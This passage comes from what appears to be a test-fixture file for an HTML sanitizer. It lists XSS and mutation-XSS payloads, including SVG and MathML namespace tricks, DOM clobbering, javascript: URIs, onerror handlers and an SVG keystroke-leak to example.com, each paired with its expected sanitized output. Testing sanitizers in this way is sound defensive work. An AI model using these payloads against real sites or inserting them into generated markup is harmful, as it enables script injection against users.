      '<div id="112"><div style="font-family:foo{bar;background:url(http://foo.f/oo};color:red/*/foo.jpg);">X</div>//["\'`--&gt;]]&gt;]</div><div id="113"><div id="x">XXX</div>\n<style>\n\n#x{font-family:foo[bar;color:green;}\n\n#y];color:red;{}\n\n</style>//["\'`--&gt;]]&gt;]</div>',
      '<div id="112"><div>X</div>//["\'`--&gt;]]&gt;]</div><div id="113"><div id="x">XXX</div>\n<style>\n\n#x{font-family:foo[bar;color:green;}\n\n#y];color:red;{}\n\n</style>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="114"><x style="background:url(\'x[a];color:red;/*\')">XXX</x>//["\'`-->]]>]</div><div id="115"><!--[if]><script>alert(115)</script -->\n<!--[if<img src=x onerror=alert(2)//]> -->//["\'`-->]]>]</div>',
    expected: '<div id="114">XXX//["\'`--&gt;]]&gt;]</div><div id="115">\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    title: 'XML',
    payload:
      '<div id="116"><div id="x">x</div>\n<xml:namespace prefix="t">\n<import namespace="t" implementation="#default#time2">\n<t:set attributeName="innerHTML" targetElement="x" to="<img\u000Bsrc=x\u000Bonerror\u000B=alert(116)>">//["\'`-->]]>]</div>',
    expected: '<div id="116"><div id="x">x</div>\n\n\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    title: 'iframe',
    payload:
      '<div id="117"><a href="http://attacker.org">\n    <iframe src="http://example.org/"></iframe>\n</a>//["\'`-->]]>]</div>',
    expected: '<div id="117"><a href="http://attacker.org">\n    \n</a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    title: 'Drag & drop',
    payload:
      '<div id="118"><div draggable="true" ondragstart="event.dataTransfer.setData(\'text/plain\',\'malicious code\');">\n    <h1>Drop me</h1>\n</div>\n<iframe src="http://www.example.org/dropHere.html"></iframe>//["\'`-->]]>]</div>',
    expected:
      '<div id="118"><div draggable="true">\n    <h1>Drop me</h1>\n</div>\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    title: 'view-source',
    payload:
      '<div id="119"><iframe src="view-source:http://www.example.org/" frameborder="0" style="width:400px;height:180px"></iframe>',
    expected: '<div id="119"></div>',
  },
  {
    payload: '<textarea type="text" cols="50" rows="10"></textarea>//["\'`-->]]>]</div>',
    expected: '<textarea type="text" cols="50" rows="10"></textarea>//["\'`--&gt;]]&gt;]',
  },
  {
    title: 'window.open',
    payload:
      '<div id="120"><script>\nfunction makePopups(){\n    for (i=1;i<6;i++) {\n        window.open(\'popup.html\',\'spam\'+i,\'width=50,height=50\');\n    }\n}\n</script>\n<body>\n<a href="#" onclick="makePopups()">Spam</a>//["\'`-->]]>]</div>',
    expected: '<div id="120">\n\n<a href="#">Spam</a>//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="121"><html xmlns="http://www.w3.org/1999/xhtml"\nxmlns:svg="http://www.w3.org/2000/svg">\n<body style="background:gray">\n<iframe src="http://example.com/" style="width:800px; height:350px; border:none; mask: url(#maskForClickjacking);"/>\n<svg:svg>\n<svg:mask id="maskForClickjacking" maskUnits="objectBoundingBox" maskContentUnits="objectBoundingBox">\n    <svg:rect x="0.0" y="0.0" width="0.373" height="0.3" fill="white"/>\n    <svg:circle cx="0.45" cy="0.7" r="0.075" fill="white"/>\n</svg:mask>\n</svg:svg>\n</body>\n</html>//["\'`-->]]>]</div>',
    expected: [
      '<div id="121">\n\n\n\n\n    \n    \n\n\n\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="121">\n\n\n&lt;svg:svg&gt;\n&lt;svg:mask id="maskForClickjacking" maskUnits="objectBoundingBox" maskContentUnits="objectBoundingBox"&gt;\n    &lt;svg:rect x="0.0" y="0.0" width="0.373" height="0.3" fill="white"/&gt;\n    &lt;svg:circle cx="0.45" cy="0.7" r="0.075" fill="white"/&gt;\n&lt;/svg:mask&gt;\n&lt;/svg:svg&gt;\n&lt;/body&gt;\n&lt;/html&gt;//["\'`--&gt;]]&gt;]&lt;/div&gt;</div>',
      '<div id="121">\n\n</div>',
    ],
  },
  {
    title: 'iframe (sandboxed)',
    payload:
      '<div id="122"><iframe sandbox="allow-same-origin allow-forms allow-scripts" src="http://example.org/"></iframe>//["\'`-->]]>]</div>',
    expected: '<div id="122">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="123"><span class=foo>Some text</span>\n<a class=bar href="http://www.example.org">www.example.org</a>\n<script src="http://code.jquery.com/jquery-1.4.4.js"></script>\n<script>\n$("span.foo").click(function() {\nalert(\'foo\');\n$("a.bar").click();\n});\n$("a.bar").click(function() {\nalert(\'bar\');\nlocation="http://html5sec.org";\n});\n</script>//["\'`-->]]>]</div>',
    expected: [
      '<div id="123"><span class="foo">Some text</span>\n<a href="http://www.example.org" class="bar">www.example.org</a>\n\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="123"><span class="foo">Some text</span>\n<a class="bar" href="http://www.example.org">www.example.org</a>\n\n//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="124"><script src="/example.com\foo.js"></script> // Safari 5.0, Chrome 9, 10\n<script src="\\example.com\foo.js"></script> // Safari 5.0//["\'`-->]]>]</div>',
    expected: '<div id="124"> // Safari 5.0, Chrome 9, 10\n // Safari 5.0//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="125"><?xml version="1.0"?><?xml-stylesheet type="text/xml" href="#stylesheet"?><!DOCTYPE doc [<!ATTLIST xsl:stylesheet  id    ID    #REQUIRED>]><svg xmlns="http://www.w3.org/2000/svg">    <xsl:stylesheet id="stylesheet" version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">        <xsl:template match="/">            <iframe xmlns="http://www.w3.org/1999/xhtml" src="javascript:alert(125)"></iframe>        </xsl:template>    </xsl:stylesheet>    <circle fill="red" r="40"></circle></svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="125">]&gt;<svg xmlns="http://www.w3.org/2000/svg">        <circle fill="red" r="40"></circle></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="125">]&gt;<svg xmlns="http://www.w3.org/2000/svg">                                        <circle fill="red" r="40"></circle></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="125">]&gt;<svg xmlns="http://www.w3.org/2000/svg">        <circle fill="red" r="40" /></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="125">]&gt;<svg xmlns="http://www.w3.org/2000/svg">                                        <circle fill="red" r="40" /></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="125">]&gt;//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="126"><object id="x" classid="clsid:CB927D12-4FF7-4a9e-A169-56E4B8A75598"></object>\n<object classid="clsid:02BF25D5-8C17-4B23-BC80-D3488ABDDC6B" onqt_error="alert(126)" style="behavior:url(#x);"><param name=postdomevents /></object>//["\'`-->]]>]</div>',
    expected: '<div id="126">\n//["\'`--&gt;]]&gt;]</div>',
  },
  {
    payload:
      '<div id="127"><svg xmlns="http://www.w3.org/2000/svg" id="x">\n<listener event="load" handler="#y" xmlns="http://www.w3.org/2001/xml-events" observer="x"/>\n<handler id="y">alert(127)</handler>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="127"><svg xmlns="http://www.w3.org/2000/svg" id="x">\n\nalert(127)\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="127"><svg xmlns="http://www.w3.org/2000/svg" id="x">\n\n\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload: '<div id="128"><svg><style><img/src=x onerror=alert(128)// </b>//["\'`-->]]>]</div>',
    expected: [
      '<div id="128"><svg><style></style></svg><img src="x">//["\'`--&gt;]]&gt;]</div>',
      '<div id="128"><svg><style><img src="x">//["\'`--&gt;]]&gt;]</img></style></svg></div>',
      '<div id="128"><svg><style><img src="x"></style></svg></div>',
    ],
  },
  {
    title: 'Inline SVG (data-uri)',
    payload:
      '<div id="129"><svg><image style=\'filter:url("data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22><script>parent.alert(129)</script></svg>")\'>\n<!--\nSame effect with\n<image filter=\'...\'>\n-->\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="129"><svg><image style="filter:url(&quot;data:image/svg+xml,&lt;svg xmlns=%22http://www.w3.org/2000/svg%22&gt;&lt;script&gt;parent.alert(129)&lt;/script&gt;&lt;/svg&gt;&quot;)">\n\n</image></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="129"><svg><image style="filter:url(&quot;data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22><script>parent.alert(129)</script></svg>&quot;)">\n\n</image></svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="129"><svg><image>\n\n</image></svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    title: 'MathML',
    payload:
      '<div id="130"><math href="javascript:alert(130)">CLICKME</math>\n<math>\n<!-- up to FF 13 -->\n<maction actiontype="statusline#http://google.com" xlink:href="javascript:alert(2)">CLICKME</maction>\n\n<!-- FF 14+ -->\n<maction actiontype="statusline" xlink:href="javascript:alert(3)">CLICKME<mtext>http://http://google.com</mtext></maction>\n</math>//["\'`-->]]>]</div>',
    expected: [
      '<div id="130"><math>CLICKME</math>\n<math>\n\n\n\n\n\n</math>//["\'`--&gt;]]&gt;]</div>',
      '<div id="130"><math>CLICKME</math>\n<math>\n\nCLICKME\n\n\nCLICKME<mtext>http://http://google.com</mtext>\n</math>//["\'`--&gt;]]&gt;]</div>',
      '<div id="130"><math>CLICKME</math>\n//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="132"><!doctype html>\n<form>\n<label>type a,b,c,d - watch the network tab/traffic (JS is off, latest NoScript)</label>\n<br>\n<input name="secret" type="password">\n</form>\n<!-- injection --><svg height="50px">\n<image xmlns:xlink="http://www.w3.org/1999/xlink">\n<set attributeName="xlink:href" begin="accessKey(a)" to="//example.com/?a" />\n<set attributeName="xlink:href" begin="accessKey(b)" to="//example.com/?b" />\n<set attributeName="xlink:href" begin="accessKey(c)" to="//example.com/?c" />\n<set attributeName="xlink:href" begin="accessKey(d)" to="//example.com/?d" />\n</image>\n</svg>//["\'`-->]]>]</div>',
    expected: [
      '<div id="132">\n<form>\n<label>type a,b,c,d - watch the network tab/traffic (JS is off, latest NoScript)</label>\n<br>\n<input type="password" name="secret">\n</form>\n<svg height="50px">\n<image xmlns:xlink="http://www.w3.org/1999/xlink">\n\n\n\n\n</image>\n</svg>//["\'`--&gt;]]&gt;]</div>',
      '<div id="132">\n<form>\n<label>type a,b,c,d - watch the network tab/traffic (JS is off, latest NoScript)</label>\n<br>\n<input name="secret" type="password">\n</form>\n<svg height="50px">\n<image xmlns:xlink="http://www.w3.org/1999/xlink">\n\n\n\n\n</image>\n</svg>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload: '<div id="133"><!-- `<img/src=xxx onerror=alert(133)//--!>//["\'`-->]]>]</div>',
    expected: '<div id="133">//["\'`--&gt;]]&gt;]</div>',
  },
  {
    title: 'XMP',
    payload:
      "<div id=\"134\"><xmp>\n<%\n</xmp>\n<img alt='%></xmp><img src=xx onerror=alert(134)//'>\n\n<script>\nx='<%'\n</script> %>/\nalert(2)\n</script>\n\nXXX\n<style>\n*['<!--']{}\n</style>\n-->{}\n*{color:red}</style>//[\"'`-->]]>]</div>",
    expected: [
      '<div id="134">\n<img alt="%></xmp><img src=xx onerror=alert(134)//">\n\n %&gt;/\nalert(2)\n\n\nXXX\n<style>\n*[\'<!--\']{}\n</style>\n--&gt;{}\n*{color:red}//["\'`--&gt;]]&gt;]</div>',
      '<div id="134">\n<img alt="%&gt;&lt;/xmp&gt;&lt;img src=xx onerror=alert(134)//">\n\n %&gt;/\nalert(2)\n\n\nXXX\n<style>\n*[\'<!--\']{}\n</style>\n-&gt;{}\n*{color:red}//["\'`--&gt;]]&gt;]</div>',
      '<div id="134">\n<img alt="%></xmp><img src=xx onerror=alert(134)//">\n\n %&gt;/\nalert(2)\n\n\nXXX\n\n--&gt;{}\n*{color:red}//["\'`--&gt;]]&gt;]</div>',
      '<div id="134">\n<img alt="%&gt;&lt;/xmp&gt;&lt;img src=xx onerror=alert(134)//">\n\n %&gt;/\nalert(2)\n\n\nXXX\n\n--&gt;{}\n*{color:red}//["\'`--&gt;]]&gt;]</div>',
      '<div id="134">\n<img>\n\n %&gt;/\nalert(2)\n\n\nXXX\n\n--&gt;{}\n*{color:red}//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    title: 'SVG',
    payload:
      '<div id="135"><?xml-stylesheet type="text/xsl" href="#" ?>\n<stylesheet xmlns="http://www.w3.org/TR/WD-xsl">\n<template match="/">\n<eval>new ActiveXObject(\'htmlfile\').parentWindow.alert(135)</eval>\n<if expr="new ActiveXObject(\'htmlfile\').parentWindow.alert(2)"></if>\n</template>\n</stylesheet>//["\'`-->]]>]</div>',
    expected: [
      '<div id="135">\n\n<template>\n\n\n</template>\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="135">\n\n<template>\nnew ActiveXObject(\'htmlfile\').parentWindow.alert(135)\n\n</template>\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="135">\n\n<template>\nnew ActiveXObject(\'htmlfile\').parentWindow.alert(135)\n<head></head><body></body>\n</template>\n//["\'`--&gt;]]&gt;]</div>',
      '<div id="135">\n\n\n//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    payload:
      '<div id="136"><form action="x" method="post">\n<input name="username" value="admin" />\n<input name="password" type="password" value="secret" />\n<input name="injected" value="injected" dirname="password" />\n<input type="submit">\n</form>//["\'`-->]]>]</div>',
    expected: [
      '<div id="136"><form action="x" method="post">\n<input name="username" value="admin">\n<input name="password" type="password" value="secret">\n<input name="injected" value="injected">\n<input type="submit">\n</form>//["\'`--&gt;]]&gt;]</div>',
      '<div id="136"><form action="x" method="post">\n<input name="username" value="admin">\n<input name="password" type="password" value="secret">\n<input name="injected" value="injected">\n<input type="submit">\n</form>//["\'`--&gt;]]&gt;]</div>',
    ],
  },
  {
    title: 'SVG',
    payload:
      '<div id="137"><svg>\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="?">\n<circle r="400"></circle>\n<animate attributeName="xlink:href" begin="0" from="javascript:alert(137)" to="&" />\n</a>//["\'`-->]]>]</div>',
    expected:
      '<div id="137"><svg>\n<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="?">\n<circle r="400"></circle>\n\n</a>//["\'`--&gt;]]&gt;]</svg></div>',
  },
  {
    title: 'DOM clobbering: submit',
    payload: '<input name=submit>123',
    expected: '<input>123',
  },
  {
    title: 'DOM clobbering: acceptCharset',
    payload: '<input name=acceptCharset>123',
    expected: '<input>123',
  },
  {
    title: 'DOM clobbering: hasChildNodes',
    payload: '<form><input name=hasChildNodes>',
    expected: '<form><input></form>',
  },
  {
    title: 'Testing support for sizes and srcset',
    payload: '<img src="small.jpg" srcset="medium.jpg 1000w, large.jpg 2000w">',
    expected: [
      '<img src="small.jpg" srcset="medium.jpg 1000w, large.jpg 2000w">',
      '<img srcset="medium.jpg 1000w, large.jpg 2000w" src="small.jpg">',
    ],
  },
  {
    title: 'Testing support for inert',
    payload: '<div inert></div>',
    expected: '<div inert=""></div>',
  },
  {
    title: 'Tests against mXSS behavior with SVG in Chrome 77 and alike 1/2',
    payload: '<svg></p><textarea><title><style></textarea><img src=x onerror=alert(1)></style></title></svg>',
    expected: [
      '',
      '<svg></svg><p></p><textarea>&lt;title&gt;&lt;style&gt;</textarea><img src="x">',
      '<svg></svg>',
      '<svg></svg><p></p><img src="x">',
      '<svg xmlns="http://www.w3.org/2000/svg" />',
    ],
  },
  {
    title: 'Tests against mXSS behavior with SVG in Chrome 77 and alike 2/2',
    payload: '<svg></p><title><a id="</title><img src=x onerror=alert()>"></textarea></svg>',
    expected: [
      '',
      '<svg></svg><p></p><title>&lt;a id="</title><img src="x">"&gt;',
      '<svg><title><a id="</title><img src=x onerror=alert()>"></a></title></svg>',
      '<svg xmlns="http://www.w3.org/2000/svg"><title><a id="</title><img src=x onerror=alert()>"></a></title></svg>',
      '<svg xmlns="http://www.w3.org/2000/svg"><title><a id="</title><img src=x onerror=alert()>"></a></title></title></svg></svg>',
      '<svg><title></title></svg>',
    ],
  },
  {
    title: 'Tests against mXSS behavior with MathML in Chrome 77 and alike',
    payload: '<math></p><textarea><mi><style></textarea><img src=x onerror=alert(1)></mi></math>',
    expected: [
      '',
      '<math></math><p></p><textarea>&lt;mi&gt;&lt;style&gt;</textarea><img src="x">',
      '<math></math><p></p><img src="x">',
      '<math></math>',
    ],
  },
  {
    title: 'Tests against mXSS behavior with SVG Templates in Chrome 77 and alike',
    payload: '<svg></p><title><template><style></title><img src=x onerror=alert(1)>',
    expected: [
      '',
      '<svg></svg><p></p><title>&lt;template&gt;&lt;style&gt;</title><img src="x">',
      '<svg></svg><p></p><img src="x">',
      '<svg><title><template></template></title></svg>',
      '<svg xmlns="http://www.w3.org/2000/svg"><title><template></template></title></svg>',
      '<svg xmlns="http://www.w3.org/2000/svg"><title><template></template></title></title></svg></svg>',
      '<svg><title></title></svg>',
    ],
  },
  {
    title: 'Tests against mXSS behavior with MathML Templates in Chrome 77 and alike',
    payload: '<math></br><textarea><mtext><template><style></textarea><img src=x onerror=alert(1)>',
    expected: [
      '',
      '<math></math>',
      '<math></math><br><textarea>&lt;mtext&gt;&lt;template&gt;&lt;style&gt;</textarea><img src="x">',
      '<math></math><br><img src="x">',
    ],
  },
  {
    title: 'Fixed an exception coming from missing clobbering protection',
    payload: '<form><input name=namespaceURI>',
    expected: ['', '<form><input></form>'],
  },
  {
    title: 'Tests against mXSS behavior with embedded MathML/SVG',
    payload: '<svg></p><math><title><style><img src=x onerror=alert(1)></style></title>',
    expected: [
      '',
      '<svg></svg>',
      '<svg></svg><p></p><math></math><img src="x">',
      '<svg></svg><p></p><img src="x">',
      '<svg xmlns="http://www.w3.org/2000/svg" />',
    ],
  },
  {
    title: 'Tests against attribute-based mXSS behavior 1/3',
    payload: '<svg><p><style><g title="</style><img src=x onerror=alert(1)>">',
    expected: [
      '<svg></svg><p></p><style><g title="</style><img src="x">"&gt;',
      '<svg></svg><p></p><img src="x">"&gt;',
      '<svg></svg><p><img src="x">"&gt;</p>',
    ],
  },
  {
    title: 'Tests against attribute-based mXSS behavior 2/3',
    payload: '<svg><foreignobject><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
    expected: '<svg></svg>',
  },
  {
    title: 'Tests against attribute-based mXSS behavior 3/3',
    payload:
      '<math><annotation-xml encoding="text/html"><p><style><p title="</style><iframe onload&#x3d;alert(1)<!--"></style>',
    expected: '<math></math>',
  },
  {
    title: 'Tests against removal-based mXSS behavior 1/2',
    payload: "<xmp><svg><b><style><b title='</style><img>'>",
    expected: '',
  },
  {
    title: 'Tests against removal-based mXSS behavior 2/2',
    payload: "<noembed><svg><b><style><b title='</style><img>'>",
    expected: '',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 1/5',
    payload: '<form><math><mtext></form><form><mglyph><style><img src=x onerror=alert(1)>',
    expected: '<form><math><mtext><form></form></mtext></math></form>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 2/5',
    payload: '<math><mtext><table><mglyph><style><math href=javascript:alert(1)>CLICKME</math>',
    expected: '<math><mtext><table></table></mtext></math>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 3/5',
    payload:
      '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=alert(1)&gt;">',
    expected: '<math><mtext><table></table></mtext></math>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 4/5',
    payload:
      '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
    expected: '<form><math><mtext><form></form></mtext></math></form>',
  },
  {
    title: 'Tests against nesting-based mXSS behavior 5/5',
    payload: '<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
    expected: ['', '<math><mtext><table></table></mtext></math>', '<math></math>'],
  },
  {
    title: 'Tests against additional problems regarding HTML inside MathML 1/2',
    payload:
      '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=\'alert(1)\'>"></style></h1>',
    expected: '<math><mtext><h1><a></a><h6><a></a></h6></h1></mtext></math>',
  },
  {
    title: 'Tests against additional problems regarding HTML inside MathML 2/2',
    payload: '<!-- more soon -->',
    expected: '',
  },
  {
    title: 'Test against fake-element-based namepsace-confusion abusing mXSS attacks 1/2',
    payload:
      'a<svg><xss><desc><noscript>&lt;/noscript>&lt;/desc>&lt;s>&lt/s>&lt;style>&lt;a title="&lt;/style>&lt;img src onerror=alert(1)>">',
    expected: 'a<svg><desc></desc></svg>',
  },
  {
    title: 'Test against fake-element-based namepsace-confusion abusing mXSS attacks 2/2',
    payload:
      "<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><style><a title=\"</style><img src='#' onerror='alert(1)'>\">",
    expected: '<math><mtext><option><option></option></option></mtext></math>',
  },
  {
    title: 'Tests against proper handling of leading whitespaces',
    payload: ' ',
    expected: ' ',
  },
  {
    title: 'Tests against proper handling of empty MathML containers',
    payload: '<div><math></math></div>',
    expected: '<div><math></math></div>',
  },
  {
    title: 'Tests against proper handling of is attributes (which cannot be removed)',
    payload: '<b is="foo">bar</b>',
    expected: '<b is="">bar</b>',
  },
  {
    title: 'Tests against removal of templates inside select elements',
    payload: '<select><template><img src=x onerror=alert(1)></template></select>',
    expected: '<select><template><img src="x"></template></select>',
  },
  {
    title: 'Testing support for search',
    payload:
      '<header><h1>Movie website</h1><search><form action="./search/"><label for="movie">Find a Movie</label><input type="search" id="movie" name="q" /><button type="submit">Search</button></form></search></header>',
    expected:
      '<header><h1>Movie website</h1><search><form action="./search/"><label for="movie">Find a Movie</label><input type="search" id="movie" name="q"><button type="submit">Search</button></form></search></header>',
  },
  {
    title: "Does not remove the SVG 'mask-type' attribute",
    payload:
      '<svg viewBox="0 0 100 100" xmlns="http://www.w3.org/2000/svg"><mask id="a" mask-type="alpha"><rect width="100%" height="100%" fill="rgb(10% 10% 10% / 0.4)"></rect><circle cx="50" cy="50" r="35" fill="rgb(90% 90% 90% / 0.6)"></circle></mask><rect width="45" height="45" fill="red" mask="url(#a)"></rect></svg>',
    expected:
      '<svg viewBox="0 0 100 100" xmlns="http://www.w3.org/2000/svg"><mask id="a" mask-type="alpha"><rect width="100%" height="100%" fill="rgb(10% 10% 10% / 0.4)"></rect><circle cx="50" cy="50" r="35" fill="rgb(90% 90% 90% / 0.6)"></circle></mask><rect width="45" height="45" fill="red" mask="url(#a)"></rect></svg>',
  },
  {
    title: 'Testing support for command and commandfor',
    payload: '<button command="show-modal" commandfor="dialog">Show Modal</button>',
    expected: '<button command="show-modal" commandfor="dialog">Show Modal</button>',
  },
  {
    title: 'Testing support for popovertarget and popovertargetaction',
    payload: '<button popovertargetaction="show" popovertarget="popover">Show Popover</button>',
    expected: '<button popovertargetaction="show" popovertarget="popover">Show Popover</button>',
  },
  {
    title: 'Testing support for selectedcontent',
    payload: '<selectedcontent></selectedcontent>',
    expected: '<selectedcontent></selectedcontent>',
  },
]
